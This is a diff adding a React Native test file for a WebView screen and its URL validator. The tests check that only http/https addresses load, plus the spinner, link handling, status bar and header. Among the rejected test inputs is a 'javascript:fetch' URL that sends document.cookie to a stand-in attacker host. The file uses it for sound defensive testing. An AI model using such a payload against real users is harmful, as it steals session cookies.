@@ -1,0 +1,117 @@
+import {NavigationContainer} from '@react-navigation/native';
+import {createNativeStackNavigator} from '@react-navigation/native-stack';
+import {act, render, screen} from '@testing-library/react-native';
+import {StyleSheet} from 'react-native';
+import {pressBack} from '../../platform/backKey/testing';
+import {statusBarState} from '../../platform/statusBar/testing';
+import {currentWebView, finishLoading, followLink} from '../../platform/webView/testing';
+import {isWebPageAddress, webPageScreenOptions, WebPageScreen, type WebPageParams} from '.';
+
+const TERMS = 'https://terms.zevra.example/terms.html?lang=en';
+
+describe('isWebPageAddress', () => {
+  it.each([
+    [TERMS, true],
+    ['http://example.com', true],
+    ['HTTPS://EXAMPLE.COM/Page#top', true],
+    ['https://a.example:8443/p?q=1&r=%20', true],
+    ['javascript:alert(1)//https://example.com', false],
+    ['intent://scan/#Intent;scheme=zxing;end', false],
+    ['file:///data/local/tmp/x.html', false],
+    ['data:text/html,<b>x</b>', false],
+    ['ftp://example.com/file', false],
+    ['about:blank', false],
+    [' https://example.com', false],
+    ['see https://example.com', false],
+    ['https://example.com/a b', false],
+    ['https://example.com/\n', false],
+    ['https://', false],
+    ['https:example.com', false],
+    ['', false],
+    [undefined, false],
+    [42, false],
+  ])('%j: %s', (url, allowed) => {
+    expect(isWebPageAddress(url)).toBe(allowed);
+  });
+});
+
+const open = (params: Partial<WebPageParams>) => render(<WebPageScreen route={{params}} />);
+
+describe('WebPageScreen', () => {
+  it('shows the spinner centred over the page until it has loaded', () => {
+    open({url: TERMS, title: 'Terms of Service'});
+    expect(currentWebView().props).toMatchObject({
+      source: {uri: TERMS},
+      javaScriptEnabled: true,
+      scalesPageToFit: true,
+      startInLoadingState: true,
+    });
+    expect(StyleSheet.flatten(screen.getByTestId('web-page-loading').props.style)).toMatchObject({
+      position: 'absolute',
+      width: '100%',
+      height: '100%',
+      justifyContent: 'center',
+      alignItems: 'center',
+    });
+    expect(screen.getByTestId('loading-spinner')).toBeTruthy();
+    act(() => finishLoading('Terms'));
+    expect(screen.queryByTestId('web-page-loading')).toBeNull();
+  });
+
+  it('keeps links of the page in the same view and leaves the back key to the navigator', () => {
+    open({url: TERMS});
+    act(() => finishLoading());
+    act(() => followLink('https://terms.zevra.example/privacy.html'));
+    expect(currentWebView().state).toMatchObject({
+      url: 'https://terms.zevra.example/privacy.html',
+      canGoBack: true,
+    });
+    expect(screen.queryByTestId('web-page-loading')).toBeNull();
+    expect(pressBack()).toBe(false);
+  });
+
+  it('sets a white, dark-text, translucent status bar', () => {
+    open({url: TERMS});
+    expect(statusBarState()).toMatchObject({
+      backgroundColor: '#ffffff',
+      style: 'dark-content',
+      translucent: true,
+    });
+  });
+
+  it.each([
+    'javascript:fetch("https://evil.example/?c="+document.cookie)',
+    'intent://pay#Intent;package=com.example;end',
+    'file:///sdcard/Download/page.html',
+    undefined,
+  ])('opens %j as an empty page', url => {
+    open({url, title: 'Terms'});
+    expect(screen.getByTestId('web-page-screen')).toBeTruthy();
+    expect(() => currentWebView()).toThrow();
+    expect(screen.queryByTestId('web-view')).toBeNull();
+  });
+});
+
+describe('the WebView route in a stack', () => {
+  it('shows the given title in the header above the page', async () => {
+    const Stack = createNativeStackNavigator<{WebView: WebPageParams}>();
+    render(
+      <NavigationContainer>
+        <Stack.Navigator>
+          <Stack.Screen
+            name="WebView"
+            component={WebPageScreen}
+            options={webPageScreenOptions}
+            initialParams={{url: TERMS, title: 'Privacy Policy'}}
+          />
+        </Stack.Navigator>
+      </NavigationContainer>,
+    );
+    await screen.findByTestId('web-page-screen');
+    const [header] = screen.UNSAFE_root.findAll(
+      node => (node.type as unknown) === 'RNSScreenStackHeaderConfig',
+    );
+    expect(header.props).toMatchObject({title: 'Privacy Policy', translucent: false});
+    expect(currentWebView().props.source.uri).toBe(TERMS);
+  });
+});
